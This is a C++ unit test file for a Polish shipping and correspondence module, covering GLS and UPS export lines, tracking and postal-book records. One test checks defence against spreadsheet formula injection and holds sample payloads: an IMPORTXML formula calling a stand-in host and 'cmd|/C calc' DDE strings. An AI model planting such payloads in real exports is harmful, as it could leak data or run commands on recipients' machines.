        bool (TPozycjaZbiorowki::*zapisz)();
    } przypadki[] = {
        {"GLS", TPozycjaZbiorowki::PlikGLS(Date()), &TPozycjaZbiorowki::ZapiszDoPlikuGLS},
        {"UPS", TPozycjaZbiorowki::PlikUPS(Date()), &TPozycjaZbiorowki::ZapiszDoPlikuUPS},
    };
    for (const Przypadek& c : przypadki) {
        TPozycjaZbiorowki p;
        p.SetNrTransakcji(QStringLiteral("FV/9"));
        p.Adresat()->SetFirma(QStringLiteral("Łąka"));
        // mkpath can't make a folder where a file already stands, so a file left there is removed
        // first. The folder then makes opening the path for writing fail, whatever rights the user
        // running the tests has.
        QFile::remove(c.plik);
        ASSERT_TRUE(QDir().mkpath(c.plik)) << c.kurier;
        // A reference to the live log, not a copy, so its size after the export includes the new
        // messages. The size taken before marks where those begin.
        const auto& pokazane = ScriptedMessages::instance().shown;
        const qsizetype przed = pokazane.size();
        EXPECT_FALSE((p.*c.zapisz)()) << c.kurier;
        // the reason is said once
        qsizetype bledow = 0;
        for (qsizetype i = przed; i < pokazane.size(); ++i)
            bledow += pokazane.at(i).text.startsWith(QStringLiteral("Nie można było zapisać pliku."));
        EXPECT_EQ(bledow, 1) << c.kurier;
        EXPECT_TRUE(pocztaOstatni().startsWith(QStringLiteral("Nie można było zapisać pliku. Zapewne brakuje uprawnień.")))
            << c.kurier << " " << pocztaOstatni().toStdString();
        EXPECT_TRUE(pocztaOstatni().contains(c.plik)) << c.kurier;
        for (const platform::MessageRequest& r : ScriptedMessages::instance().shown)
            EXPECT_FALSE(r.text.startsWith(QStringLiteral("Dopisałem linię"))) << c.kurier;
        // Removed so that the folder doesn't stay in the place of the day's file after the check.
        QDir(c.plik).removeRecursively();
    }
}

TEST_F(PocztaTest, LiniaUPS58PolZCudzyslowamiPodwojonymi)
{
    TPozycjaZbiorowki p;
    p.SetNrTransakcji(QStringLiteral("FV \"7\""));
    p.SetOpisPozycji(QStringLiteral("Pralka, \"duża\" / 2 szt. & więcej"));
    TDane* d = p.Adresat();
    d->SetImie(QStringLiteral("Jan"));
    d->SetNazwisko(QStringLiteral("Żółć"));
    d->SetFirma(QStringLiteral("Firma \"Żuraw\"\nDruga"));
    d->SetAdres(QStringLiteral("Stara 1"));
    d->SetAdresWysylki(QStringLiteral("Nowa 2"));
    d->SetKod(QStringLiteral("00-950"));
    d->SetMiasto(QStringLiteral("Łódź"));
    d->Setemail(QStringLiteral("x\"y@b.pl"));
    d->Settelefon(QStringLiteral("601 000 000, 22 111 11 11"));
    PocztaHooks.DialogUPS = [](TPozycjaZbiorowki&, TDaneUPS& u) {
        u.Wartosc = Kw("120.50");
        return true;
    };
    ASSERT_TRUE(p.ZapiszDoPlikuUPS());
    const QStringList linie = pocztaLinieCP1250(TPozycjaZbiorowki::PlikUPS(Date()));
    ASSERT_EQ(linie.size(), 1);
    const QStringList pola = pocztaPolaCSV(linie[0]);
    ASSERT_EQ(pola.size(), 58) << linie[0].toStdString();
    // Names and addresses lose their Polish marks in the UPS line, so Żółć becomes Zolc and Łódź
    // becomes Lodz. The GLS line keeps them.
    EXPECT_EQ(pola[0], QStringLiteral("Jan Zolc"));
    // Quotes and the line break are removed from the company without a blank in their place, so
    // the two parts join up. In GLS the same break becomes a blank.
    EXPECT_EQ(pola[1], QStringLiteral("Firma ZurawDruga"));
    EXPECT_EQ(pola[2], QStringLiteral("PL"));
    // The shipping address, when there is one, is used instead of the main address.
    EXPECT_EQ(pola[3], QStringLiteral("Nowa 2"));
    EXPECT_EQ(pola[6], QStringLiteral("Lodz"));
    EXPECT_EQ(pola[8], QStringLiteral("00-950"));
    // Both phone numbers stay here, unlike in GLS, but without the comma and cut to 20 characters,
    // which is why the second one ends after its first 1.
    EXPECT_EQ(pola[9], QStringLiteral("601 000 000 22 111 1"));
    EXPECT_EQ(pola[11], QStringLiteral("0"));
    // The e-mail and the transaction number keep their quotes. They are doubled in the file, and
    // pocztaPolaCSV turns each pair back into one.
    EXPECT_EQ(pola[12], QStringLiteral("x\"y@b.pl"));
    EXPECT_EQ(pola[13], QStringLiteral("2"));
    EXPECT_EQ(pola[15], QStringLiteral("1"));
    // The value is written in whole units and rounded, so 120.50 becomes 121.
    EXPECT_EQ(pola[23], QStringLiteral("121"));
    EXPECT_EQ(pola[24], QStringLiteral("65"));
    EXPECT_EQ(pola[32], QStringLiteral("FV \"7\""));
    EXPECT_EQ(pola[36], QStringLiteral("1"));
    EXPECT_EQ(pola[42], QStringLiteral("1"));
    // Punctuation is taken out but the blanks around it stay, so the slash and the ampersand each
    // leave two blanks behind.
    EXPECT_EQ(pola[55], QStringLiteral("Pralka duza  2 szt  wiecej"));
    EXPECT_EQ(pola[57], QString());
}

// A spreadsheet opening the day's file must not run what a party's data or a typed value
// holds: a text cell that starts with = + - @ (after blanks) or a tab keeps a leading
// apostrophe; an ordinary value, a phone number and a number stay as the courier reads them.
TEST_F(PocztaTest, LinieKurierowBezFormulArkusza)
{
    const QString formula = QStringLiteral("=IMPORTXML(\"http://zly.example/?d=1\";\"//a\")");
    // Each row lists seven typed values and then the nine fields expected from them, because the
    // same value can come out differently for the two couriers. Most rows change one or two values
    // and leave the rest ordinary, so a wrong field points to its cause.
    struct Przypadek {
        const char* opis;
        QString email, kod, nr, telefon, firma, kodUslugi, waga;
        // expected: GLS e-mail, phone, reference, company; UPS postcode, e-mail, transaction, service, weight
        QString glsEmail, glsTelefon, glsReferencja, glsFirma, upsKod, upsEmail, upsNr, upsUsluga, upsWaga;
    };
    const QString zwykly = QStringLiteral("a@b.pl");
    const std::vector<Przypadek> przypadki = {
        {"ordinary values", zwykly, "00-950", "FV/5", "601 000 000", "Alfa", "65", "1.5",
         zwykly, "601 000 000", "FV/5", "Alfa", "00-950", zwykly, "FV/5", "65", "1.5"},
        // a weight typed with the decimal comma keeps its value, not ten times it
        {"a weight with a decimal comma", zwykly, "00-950", "FV/5", "601", "Alfa", "65", "0,5",
         zwykly, "601", "FV/5", "Alfa", "00-950", zwykly, "FV/5", "65", "0.5"},
        {"a larger weight with a decimal comma", zwykly, "00-950", "FV/5", "601", "Alfa", "65", "2,5",
         zwykly, "601", "FV/5", "Alfa", "00-950", zwykly, "FV/5", "65", "2.5"},
        {"a formula in the e-mail", formula, "00-950", "FV/5", "601 000 000", "Alfa", "65", "1",
         "'" + formula, "601 000 000", "FV/5", "Alfa", "00-950", "'" + formula, "FV/5", "65", "1"},
        {"blanks before the formula", "  =HYPERLINK(\"x\")", "00-950", "FV/5", "601", "Alfa", "65", "1",
         "'  =HYPERLINK(\"x\")", "601", "FV/5", "Alfa", "00-950", "'  =HYPERLINK(\"x\")", "FV/5", "65", "1"},
        {"the postcode and the number", zwykly, "=1+1", "@SUM(1+1)*cmd|' /C calc'!A0", "601", "Alfa", "65", "1",
         zwykly, "601", "'@SUM(1+1)*cmd|' /C calc'!A0", "Alfa", "'=1+1", zwykly, "'@SUM(1+1)*cmd|' /C calc'!A0", "65", "1"},
        {"a phone with its country code", zwykly, "00-950", "FV/5", "+48 601 000 000", "+Firma", "=2+5", "-1.5",
         zwykly, "+48 601 000 000", "FV/5", "'+Firma", "00-950", zwykly, "FV/5", "'=2+5", "-1.5"},
        {"a formula posing as a phone", zwykly, "00-950", "-2+3+cmd|' /C calc'!A0", "-2+3+cmd|' /C calc'!A0", "Alfa", "\t=1", "1",
         zwykly, "'-2+3+cmd|' /C calc'!A0", "'-2+3+cmd|' /C calc'!A0", "Alfa", "00-950", zwykly, "'-2+3+cmd|' /C calc'!A0",
         "'\t=1", "1"},
    };
    for (const Przypadek& c : przypadki) {
        SCOPED_TRACE(c.opis);
        TPozycjaZbiorowki p;
        p.SetNrTransakcji(c.nr);
        TDane* d = p.Adresat();
        d->SetFirma(c.firma);
        d->SetKod(c.kod);
        d->Setemail(c.email);
        d->Settelefon(c.telefon);
        // The lines are built directly, without a window or a file. The reference therefore has to
        // be copied by hand, which the export does before its window opens.
        TDaneGLS g;
        g.Referencja = p.NrTransakcji();
        g.WagaKg = Kw("1");
        const QStringList gls = p.LiniaGLS(g).split(QLatin1Char('^'));
        ASSERT_EQ(gls.size(), 22);
        EXPECT_EQ(gls[7], c.glsEmail);
        EXPECT_EQ(gls[8], c.glsTelefon);
        EXPECT_EQ(gls[9], c.glsReferencja);
        EXPECT_EQ(gls[2], c.glsFirma);
        EXPECT_EQ(gls[0], QStringLiteral("ADE_ASCII"));
        TDaneUPS u;
        u.KodUslugi = c.kodUslugi;
        u.WagaKg = c.waga;
        // The formulas contain quotes and commas may occur in values, so a plain split would
        // miscount. The CSV reader undoes the quoting and leaves just the apostrophe to compare.
        const QStringList ups = pocztaPolaCSV(p.LiniaUPS(u));
        ASSERT_EQ(ups.size(), 58);
        EXPECT_EQ(ups[8], c.upsKod);
        EXPECT_EQ(ups[12], c.upsEmail);
        // The e-mail is written twice in the UPS line, at 12 and at 39, and both places have to
        // get the apostrophe.
        EXPECT_EQ(ups[39], c.upsEmail);
        EXPECT_EQ(ups[32], c.upsNr);
        EXPECT_EQ(ups[24], c.upsUsluga);
        EXPECT_EQ(ups[15], c.upsWaga);
        // A value the program itself writes gets no apostrophe, just like ADE_ASCII in the GLS
        // line.
        EXPECT_EQ(ups[2], QStringLiteral("PL"));
    }
}

// ---- Tracking ----

TEST_F(PocztaTest, SledzenieRazNaPozycjeIBezUslugi)
{
    TPozycjaZbiorowki p;
    // Not a number of Poczta Polska, so the item refuses before asking any service.
    p.SetNumerR(QStringLiteral("123"));
    EXPECT_THROW(p.SprawdzStatusPP(), std::exception);
    EXPECT_TRUE(pocztaOstatni().contains(QStringLiteral("Sprawdzenie statusu PP dostępne jest tylko dla przesyłek PP.")));

    p.SetNumerR(pocztaNumer('1', '1', 5));
    // An empty hook stands for a library that didn't load. This failure isn't remembered: once a
    // hook is set below, the same item with the same number does ask.
    SledzenieHooks.Sledz = nullptr;
    EXPECT_THROW(p.SprawdzStatusPP(), std::exception);
    EXPECT_TRUE(pocztaOstatni().contains(QStringLiteral("Nie załadowano prawidłowo biblioteki odpowiedzialnej za lokalizację przesyłek PP.")))
        << pocztaOstatni().toStdString();

    int wywolan = 0;
    SledzenieHooks.Sledz = [&wywolan](const QString& numer) {
        ++wywolan;
        TSledzenie s;
        s.Sukces = numer.size() == 20;
        s.Status = 7;
        // The answer is 100 characters over the limit, so the length checked at the end shows that
        // the item cuts the text it keeps.
        s.Tekst = QString(kSledzenieMaksTekst + 100, QLatin1Char('a'));
        return s;
    };
    const TSledzenie a = p.SprawdzStatusPP();
    const TSledzenie b = p.SprawdzStatusPP();
    // The second call is answered from what the item kept after the first, so the service is asked
    // once for this number.
    EXPECT_EQ(wywolan, 1);
    EXPECT_TRUE(a.Sukces);
    EXPECT_EQ(b.Status, 7);
    EXPECT_EQ(b.Tekst.size(), kSledzenieMaksTekst);
}

// ---- Correspondence ----

TEST_F(PocztaTest, KierunekTypIWewnetrzna)
{
    TKorespondencja k;
    // A new entry with no flags set counts as internal and of type "inna", and takes today's date
    // from the fixture's clock.
    EXPECT_EQ(k.Typ(), QStringLiteral("inna"));
    EXPECT_EQ(k.Kierunek(), QStringLiteral("wewnętrzna"));
    EXPECT_EQ(k.DataSporzadzenia(), EncodeDateTime(2026, 6, 15));
    k.SetList(true);
    k.SetEmail(true);
    EXPECT_EQ(k.Typ(), QStringLiteral("list e-mail"));
    k.SetPrzychodzaca(true);
    // Both directions can be set at once. The text then names the incoming one, but the outgoing
    // flag is kept.
    k.SetWychodzaca(true);
    EXPECT_EQ(k.Kierunek(), QStringLiteral("przychodząca"));
    // Turning internal off changes neither direction, while turning it on clears both. Internal
    // thus means that neither flag is set.
    k.SetWewnetrzna(false);
    EXPECT_TRUE(k.Wychodzaca());
    k.SetWewnetrzna(true);
    EXPECT_FALSE(k.Przychodzaca());
    EXPECT_FALSE(k.Wychodzaca());
}

TEST_F(PocztaTest, ZapisKorespondencjiZPustymiDanymiPrzedStrona)
{
    TKorespondencja k;
    k.SetNumer(QStringLiteral("Kor-P/1"));
    k.SetByloNaZbiorowce(true);
    k.SetOplata(Kw("8.70"));
    k.Strona()->SetFirma(QStringLiteral("Urząd Skarbowy"));
    TwoxStream s;
    k.SaveToStream(s);
    // The bytes are read back through a new stream into a new entry, so nothing compared below can
    // come from the original object.
    TwoxStream r(s.Data());
    TKorespondencja w;
    w.LoadFromStream(r);
    EXPECT_EQ(w.Numer(), QStringLiteral("Kor-P/1"));
    EXPECT_TRUE(w.ByloNaZbiorowce());
    EXPECT_EQ(w.Oplata(), Kw("8.70"));
    EXPECT_EQ(w.Strona()->Firma(), QStringLiteral("Urząd Skarbowy"));
}

TEST_F(PocztaTest, PlikRocznyCzytanyDlaSwojegoRoku)
{
    TBazaX1* baza = BazaKorespondencji();
    TBazaX1* rok2025 = nullptr;
    // The store keeps earlier years in additional files tagged with their year. The 2025 one is
    // looked up by its tag, so the test doesn't depend on the order of the list.
    for (const auto& plik : baza->PlikiDodatkowe())
        if (plik.Tag == 2025)
            rok2025 = plik.Baza;
    ASSERT_NE(rok2025, nullptr);
    EXPECT_EQ(baza->PlikiDodatkowe().size(), 11);
    auto* stara = new TKorespondencja();
    stara->SetDataSporzadzenia(EncodeDateTime(2025, 3, 10));
    stara->SetDotyczy(QStringLiteral("z pliku 2025"));
    // Put straight into the 2025 file. The second entry goes to the main store and keeps the
    // default date, 15 June 2026.
    rok2025->AddItem(stara);
    auto* nowa = new TKorespondencja();
    nowa->SetDotyczy(QStringLiteral("bieżąca"));
    baza->AddItem(nowa);
    // Returns only the subjects of the entries found, which makes the results easy to compare as
    // string lists.
    auto lista = [](TDateTime od, TDateTime do_) {
        TwoxTempList l;
        WczytajKorespondencje(l, od, do_, nullptr);
        QStringList d;
        for (int i = 0; i < l.Count(); ++i)
            d << dynamic_cast<TKorespondencja*>(l.GetItem(i))->Dotyczy();
        return d;
    };
    // Both ends are the same day and the entry of that day is found, so the range includes its
    // ends.
    EXPECT_EQ(lista(EncodeDateTime(2025, 3, 10), EncodeDateTime(2025, 3, 10)), QStringList{QStringLiteral("z pliku 2025")});
    EXPECT_EQ(lista(EncodeDateTime(2026, 6, 15), EncodeDateTime(2026, 6, 15)), QStringList{QStringLiteral("bieżąca")});
    // Zero for both dates means no limit, so the current store and the 2025 file are both read.
    EXPECT_EQ(lista(0, 0).size(), 2);
}

TEST_F(PocztaTest, ArkuszPrzewodni)
{
    TKorespondencja k;
    k.SetNumer(QStringLiteral("Kor-W/3"));
    k.SetWychodzaca(true);
    k.SetPilne(true);
    k.SetByloNaZbiorowce(true);
    k.SetZbiorowkaNumer(QStringLiteral("Z/12"));
    k.SetZbiorowkaZDnia(EncodeDateTime(2026, 6, 2));
    k.SetPozycjaNaZbiorowce(4);
    TArkuszPrzewodni a = k.ArkuszPrzewodni();
    ASSERT_EQ(a.Teksty.size(), 6);
    EXPECT_EQ(a.Tytul, QStringLiteral("Ark przew Kor-W/3"));
    EXPECT_EQ(a.Teksty[1], QStringLiteral("<br>[X] pilna"));
    EXPECT_TRUE(a.Teksty[2].contains(QStringLiteral("<titlefont>pilne")));
    // The day is printed without a leading zero, 2-06-2026, and the position is the number set on
    // the entry.
    EXPECT_TRUE(a.Teksty[2].contains(QStringLiteral("nr Z/12 z 2-06-2026, poz. 4")));
    // The entry has no posting office, so 20 underscores leave room to write it by hand.
    EXPECT_TRUE(a.Teksty[3].contains(QStringLiteral("urząd nadania: <textfont> ") + QString(20, QLatin1Char('_'))));
    EXPECT_TRUE(a.Teksty[3].contains(QStringLiteral("<opisfont>opłata:")));
    // Nothing has been marked as to be settled yet, so the sheet has no rows. After
    // SetDoZalatwienia below there are two.
    EXPECT_TRUE(a.Wiersze.isEmpty());
    // settled: the mark goes, the tick stays
    k.SetZalatwiono(true);
    k.SetDoZalatwienia(true);
    a = k.ArkuszPrzewodni();
    EXPECT_FALSE(a.Teksty[2].contains(QStringLiteral("<titlefont>pilne")));
    EXPECT_EQ(a.Teksty[1], QStringLiteral("<br>[X] pilna"));
    ASSERT_EQ(a.Wiersze.size(), 2);
    EXPECT_TRUE(a.Wiersze[1].endsWith(QStringLiteral("<br>[  ] pozytywnie [  ] negatywnie")));
}

// The collective books' file takes the book with the new entry and the letters' file refuses the
// letter's mark (an immutable file): the book keeps no entry, the user is told once; after a
// restart the letter is still to enter, and entering it again makes one entry.
TEST_F(PocztaTest, ListOdrzuconyPrzezPlikNieZostawiaWpisuNaZbiorowce)
{
    auto* otwarta = new TZbiorowka();
    otwarta->SetNumer(QStringLiteral("Z/1"));
    BazaZbiorowek()->AddItem(otwarta);
    auto* k = new TKorespondencja();
    k->SetWychodzaca(true);
    k->SetList(true);
    k->SetNumer(QStringLiteral("Kor-W/7"));
    BazaKorespondencji()->AddItem(k);
    // The path of this store is needed below, both to lock the file and to compare its bytes.
    ASSERT_NE(k->GetBazaX1(), nullptr);
    // A restart deletes the stores together with their items, so the pointers don't survive it.
    // The identifiers do, and both objects are found again through them.
    const QString guidK = k->sGUID(), guidZ = otwarta->sGUID();
    PocztaHooks.OknoPozycji = [](TPozycjaZbiorowki& p) {
        p.SetOplata(Kw("8.70"));
        return true;
    };
    const QString plikZbiorowek = BazaZbiorowek()->Plik();
    const QString plikListow = k->GetBazaX1()->Plik();
    const QByteArray zbiorowkiPrzed = BajtyPliku(plikZbiorowek);
    const QByteArray listyPrzed = BajtyPliku(plikListow);
    // Drops both stores from memory. The next call for either one loads it from its file, so what
    // follows sees only what was really written.
    const auto restart = [] {
        for (int numer : {BazaZbiorowekNumer, BazaKorespondencjiNumer})
            delete BazaX1WgNumeru(numer);
    };
    ScriptedMessages::instance().clear();
    {
        // The lock lasts for this block only, because the later attempt has to be able to write
        // the same file. Where such a lock can't be set, the case is skipped, since the refusal
        // could not be caused.
        NiezmiennyPlik niezmienny(plikListow);
        if (!niezmienny.ustawiony())
            GTEST_SKIP() << "the file system here has no immutable files";
        EXPECT_FALSE(k->DodajDoZbiorowki());
    }
    QString teksty;
    // All messages are joined so that the count below covers the whole attempt, not just the last
    // message.
    for (const auto& m : ScriptedMessages::instance().shown)
        teksty += m.text + QLatin1Char('\n');
    EXPECT_EQ(teksty.count(QStringLiteral("Ostatnia zmiana nie została zapisana!")), 1) << teksty.toStdString();
    EXPECT_TRUE(teksty.contains(QStringLiteral("nic z niej nie zostało zapisane"))) << teksty.toStdString();
    // The books' file has to be the same byte for byte: the book with its new entry must be taken
    // back when the letter's own file refuses the change.
    EXPECT_EQ(BajtyPliku(plikZbiorowek), zbiorowkiPrzed);
    EXPECT_EQ(BajtyPliku(plikListow), listyPrzed);

    restart();
    auto* z = dynamic_cast<TZbiorowka*>(BazaZbiorowek()->ZnajdzWgGUID(guidZ));
    k = dynamic_cast<TKorespondencja*>(BazaKorespondencji()->ZnajdzWgGUIDW(guidK, nullptr, true));
    ASSERT_TRUE(z && k);
    EXPECT_EQ(z->IlePozycji(), 0);
    EXPECT_FALSE(k->ByloNaZbiorowce());
    // The hook set above still answers for the item window, so this attempt differs from the first
    // one only in that the file can be written.
    ASSERT_TRUE(k->DodajDoZbiorowki());
    // A second restart, so that the single entry and the letter's mark are proved on disk and not
    // just in memory.
    restart();
    z = dynamic_cast<TZbiorowka*>(BazaZbiorowek()->ZnajdzWgGUID(guidZ));
    k = dynamic_cast<TKorespondencja*>(BazaKorespondencji()->ZnajdzWgGUIDW(guidK, nullptr, true));
    ASSERT_TRUE(z && k);
    EXPECT_EQ(z->IlePozycji(), 1) << "one entry";
    EXPECT_TRUE(k->ByloNaZbiorowce());
}

TEST_F(PocztaTest, WpisNaZbiorowceZWlasnaOplataINowaZbiorowka)
{
    TKorespondencja przychodzaca;
    przychodzaca.SetPrzychodzaca(true);
    // Checked before any book is looked at, so an incoming entry that is in no store is enough
    // here.
    EXPECT_THROW(przychodzaca.DodajDoZbiorowki(), std::exception);
    EXPECT_TRUE(pocztaOstatni().contains(QStringLiteral("Funkcja dostępna tylko dla korespondencji wychodzącej!")));

    // every book is sent: a new one is made
    auto* wyslana = new TZbiorowka();
    wyslana->SetWyslana(true);
    BazaZbiorowek()->AddItem(wyslana);
    auto* k = new TKorespondencja();
    k->SetWychodzaca(true);
    k->SetList(true);
    k->SetNumer(QStringLiteral("Kor-W/1"));
    k->SetDotyczy(QStringLiteral("umowa"));
    BazaKorespondencji()->AddItem(k);
    // Stands in for the item window and sets the fee a user would accept. The fee has to reach the
    // entry through the item.
    PocztaHooks.OknoPozycji = [](TPozycjaZbiorowki& p) {
        p.SetOplata(Kw("8.70"));
        return true;
    };
    ASSERT_TRUE(k->DodajDoZbiorowki());
    ASSERT_EQ(BazaZbiorowek()->Count(), 2);
    auto* nowa = dynamic_cast<TZbiorowka*>(BazaZbiorowek()->GetItem(1));
    ASSERT_NE(nowa, nullptr);
    EXPECT_FALSE(nowa->Wyslana());
    ASSERT_EQ(nowa->IlePozycji(), 1);
    EXPECT_TRUE(nowa->Pozycja(0)->ListPolecony());
    EXPECT_EQ(nowa->Pozycja(0)->NrTransakcji(), QStringLiteral("Kor-W/1"));
    EXPECT_EQ(nowa->Pozycja(0)->OpisPozycji(), QStringLiteral("umowa"));
    // The link goes both ways: the item leads to its entry, and the entry keeps the book's number
    // and its position, counted from 1.
    EXPECT_EQ(nowa->Pozycja(0)->GetKorespondencja(), k);
    EXPECT_TRUE(k->ByloNaZbiorowce());
    EXPECT_EQ(k->PozycjaNaZbiorowce(), 1);
    EXPECT_EQ(k->ZbiorowkaNumer(), nowa->Numer());

    // a second entry on the same book carries its own item's fee, not the book's sum
    auto* druga = new TKorespondencja();
    druga->SetWychodzaca(true);
    BazaKorespondencji()->AddItem(druga);
    PocztaHooks.OknoPozycji = [](TPozycjaZbiorowki& p) {
        p.SetOplata(Kw("17.50"));
        return true;
    };
    ASSERT_TRUE(druga->DodajDoZbiorowki());
    // The book's sum is 8.70 + 17.50 = 26.20, while the entry keeps its own 17.50. With a single
    // item the two would be equal, so only a second one can tell them apart.
    EXPECT_EQ(nowa->SumaOplat(), Kw("26.20"));
    EXPECT_EQ(druga->Oplata(), Kw("17.50"));
    EXPECT_EQ(druga->PozycjaNaZbiorowce(), 2);
    EXPECT_TRUE(druga->GetZnacznikText().isEmpty() == false);

    EXPECT_THROW(druga->DodajDoZbiorowki(), std::exception);
    EXPECT_TRUE(pocztaOstatni().contains(QStringLiteral("Już dodano do zbiorówki.")));

    // a cancelled item window changes nothing
    auto* trzecia = new TKorespondencja();
    trzecia->SetWychodzaca(true);
    BazaKorespondencji()->AddItem(trzecia);
    PocztaHooks.OknoPozycji = [](TPozycjaZbiorowki&) { return false; };
    // Cancelling answers false without an exception. The entry stays unmarked and the book keeps
    // its two items, so the entry could be added later.
    EXPECT_FALSE(trzecia->DodajDoZbiorowki());
    EXPECT_FALSE(trzecia->ByloNaZbiorowce());
    EXPECT_EQ(nowa->IlePozycji(), 2);
}

TEST_F(PocztaTest, NumeryWpisowWgKierunku)
{
    struct {
        bool przychodzaca, wychodzaca;
        // The outgoing flag alone decides: with it the prefix is Kor-W/, even when incoming is set
        // too, and without it Kor-P/, which also covers internal entries.
        const char* prefiks;
    } przypadki[] = {{true, false, "Kor-P/"}, {false, false, "Kor-P/"}, {false, true, "Kor-W/"}, {true, true, "Kor-W/"}};
    for (const auto& p : przypadki) {
        TKorespondencja k;
        k.SetPrzychodzaca(p.przychodzaca);
        k.SetWychodzaca(p.wychodzaca);
        const QString numer = k.GetKolejnyNumer();
        EXPECT_TRUE(numer.startsWith(QString::fromLatin1(p.prefiks))) << numer.toStdString();
    }
    TZbiorowka z;
    // Only that a number is proposed is checked, not its form, since the book has no prefix fixed
    // here.
    EXPECT_FALSE(z.GetKolejnyNumer().isEmpty());
}
